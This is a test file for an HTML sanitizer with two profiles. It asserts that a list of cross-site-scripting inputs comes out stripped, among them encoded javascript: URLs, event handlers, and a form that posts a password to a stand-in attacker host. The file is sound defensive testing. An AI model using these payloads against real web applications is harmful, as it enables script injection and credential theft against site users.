/*
 * Fixes the exact HTML that comes out of the sanitizer for its two profiles. The default profile
 * keeps simple text markup and links; the content profile also lets through images and mox-link
 * elements. Output is compared as a whole string, so attribute order and added attributes count
 * too.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitizeHtml';

describe('sanitizeHtml', () => {
  // Removal takes two forms. Script, style, iframe, svg and math vanish together with what they
  // contain, whereas a form is unwrapped and its text "Log in" stays. A link with a refused
  // address keeps its element and loses only the href. The encoded rows show that the address must
  // be judged after decoding: &#x09; is a tab, which URL parsing ignores, and &#106; is the letter
  // j. The row with backslashes holds two of them at run time, which browsers read like // and so
  // as another host.
  it.each([
    ['<b>Hi</b><script>alert(1)</script>', '<b>Hi</b>'],
    ['<img src=x onerror="alert(1)">text', 'text'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="data:text/html,hi">x</a>', '<a>x</a>'],
    ['<p onclick="steal()">x</p>', '<p>x</p>'],
    ['<iframe src="https://evil.example"></iframe><em>ok</em>', '<em>ok</em>'],
    ['<a href="https://portal.example/a">a</a>', '<a href="https://portal.example/a">a</a>'],
    ['<a href="tel:+3112345">call</a>', '<a href="tel:+3112345">call</a>'],
    ['<a href="mailto:a@b.example">mail</a>', '<a href="mailto:a@b.example">mail</a>'],
    ['<a href="/content/3">page</a>', '<a href="/content/3">page</a>'],
    ['<a href="java&#x09;script:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="\\\\evil.example/x">x</a>', '<a>x</a>'],
    ['<form action="https://evil.example/steal" method="post"><input name="password">Log in</form>', 'Log in'],
    ['<img src="https://tracker.example/pixel.gif" width="1" height="1">Hello', 'Hello'],
    ['<p style="position:fixed;inset:0;z-index:99999">Pay here</p>', '<p>Pay here</p>'],
    ['<div data-overlay="true" id="root" name="x">Text</div>', '<div>Text</div>'],
    ['<svg><use href="#x"></use></svg><math><mi>x</mi></math>ok', 'ok'],
    ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">ok', 'ok'],
    ['<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">ok', 'ok'],
    ['<object data="x.swf"></object><embed src="x.swf"><video src="x.mp4"></video>ok', 'ok'],
  ])('%s → %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output);
  });

  it('keeps a new-window link from reaching back into the app', () => {
    // The target survives, and rel is added: noopener leaves the opened page without a
    // window.opener, noreferrer withholds the referring address.
    expect(sanitizeHtml('<a href="https://x.example" target="_blank">x</a>')).toBe(
      '<a href="https://x.example" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });

  // Callers can pass an absent text straight on and still get a string.
  it('gives an empty text for nothing', () => {
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml(undefined)).toBe('');
  });
});

describe('sanitizeHtml with the content profile', () => {
  // What happens to a refused address depends on the element. An image without a usable source
  // disappears, a mox-link is replaced by its children with their markup intact, and a plain link
  // remains without its href. A relative source such as x is accepted, so that image stays and
  // only its onerror handler goes.
  it.each([
    ['<img src="https://portal.example/a.jpg" alt="Flat">', '<img src="https://portal.example/a.jpg" alt="Flat">'],
    ['<img src="/fileadmin/a.jpg" alt="">', '<img src="/fileadmin/a.jpg" alt="">'],
    // An image without a text of its own is marked as decoration; a text it has, even an empty one, stays.
    ['<img src="fileadmin/a.jpg">', '<img src="fileadmin/a.jpg" alt="">'],
    ['<img src="/a.jpg" title="Plan" alt="Floor plan">', '<img src="/a.jpg" title="Plan" alt="Floor plan">'],
    [
      '<p><img src="/a.jpg"><img src="/b.jpg" alt="B"></p>',
      '<p><img src="/a.jpg" alt=""><img src="/b.jpg" alt="B"></p>',
    ],
    ['<img src=x onerror="alert(1)">ok', '<img src="x" alt="">ok'],
    ['<img src="javascript:alert(1)">ok', 'ok'],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">ok', 'ok'],
    ['<img alt="no source">ok', 'ok'],
    ['<img src="java&#x09;script:alert(1)">ok', 'ok'],
    ['<svg onload="alert(1)"><circle></circle></svg>ok', 'ok'],
    ['<script>alert(1)</script>ok', 'ok'],
    ['<mox-link link="/content/3">Page</mox-link>', '<mox-link link="/content/3">Page</mox-link>'],
    [
      '<mox-link link="https://x.example" onclick="x()">X</mox-link>',
      '<mox-link link="https://x.example">X</mox-link>',
    ],
    // A link without an address, or whose address was taken off, leads nowhere: it is its text.
    ['<mox-link link="javascript:alert(1)">X</mox-link>', 'X'],
    ['<mox-link link=" JavaScript:alert(1)">X</mox-link>', 'X'],
    ['<p>See <mox-link><b>the rules</b></mox-link>.</p>', '<p>See <b>the rules</b>.</p>'],
    ['<mox-link link="">X</mox-link><mox-link link="/a">A</mox-link>', 'X<mox-link link="/a">A</mox-link>'],
    ['<mox-link><img src="x" onerror="alert(1)">X</mox-link>', '<img src="x" alt="">X'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<p style="position:fixed">x</p>', '<p>x</p>'],
  ])('%s → %s', (input, output) => {
    expect(sanitizeHtml(input, 'content')).toBe(output);
  });

  // The two elements leave differently: the image has nothing to keep, while the link leaves its
  // text x behind.
  it('leaves the default profile without images and design-system links', () => {
    const html = '<img src="https://portal.example/a.jpg"><mox-link link="/x">x</mox-link>';
    expect(sanitizeHtml(html)).toBe('x');
  });

  // The calls alternate on one and the same text, so a result remembered by the HTML alone,
  // without the profile, would fail at the second call. The repeats check that a profile's answer
  // is still its own after the other one has run.
  it('gives each profile its own result for the same HTML, in either order and again', () => {
    const html = '<img src="https://portal.example/b.jpg">b<script>x()</script>';
    expect(sanitizeHtml(html, 'content')).toBe('<img src="https://portal.example/b.jpg" alt="">b');
    expect(sanitizeHtml(html)).toBe('b');
    expect(sanitizeHtml(html, 'content')).toBe('<img src="https://portal.example/b.jpg" alt="">b');
    expect(sanitizeHtml(html)).toBe('b');
  });
});
